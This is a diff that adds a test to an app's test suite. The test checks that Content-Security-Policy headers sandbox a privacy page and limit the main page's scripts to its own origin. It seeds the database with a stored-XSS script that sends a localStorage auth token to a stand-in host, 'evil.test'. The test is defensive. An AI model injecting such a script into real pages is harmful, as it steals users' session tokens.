@@ -191,4 +191,18 @@ describe('one origin for the app and the service', () => {
     expect(res.headers.get('content-type')).toBe('text/html; charset=utf-8');
     expect(await res.text()).toContain('Privacy Policy');
   });
+
+  it('runs no script on the app’s origin: the privacy page is a sandbox, the app’s page allows only its own scripts', async () => {
+    svc.db.sqlite.prepare('UPDATE setting_texts SET value = ? WHERE id = 19').run('<p>policy</p><script>fetch("//evil.test/?t=" + localStorage.getItem("kalmor.token"))</script>');
+    const privacy = await fetch(`${svc.httpUrl}/yszc`);
+    const policy = privacy.headers.get('content-security-policy') ?? '';
+    expect(policy).toMatch(/(^|; )sandbox( |;)/);
+    expect(policy).not.toMatch(/allow-scripts|allow-same-origin/);
+    expect(policy).toMatch(/default-src 'none'/);
+    const page = (await fetch(`${svc.httpUrl}/`)).headers.get('content-security-policy') ?? '';
+    const script = /(?:^|; )script-src ([^;]*)/.exec(page)?.[1];
+    expect(script).toBe("'self'");
+    expect(page).toMatch(new RegExp(`connect-src [^;]*ws://127\\.0\\.0\\.1:${svc.wsPort}`));
+    expect(page).toMatch(/object-src 'none'/);
+  });
 });
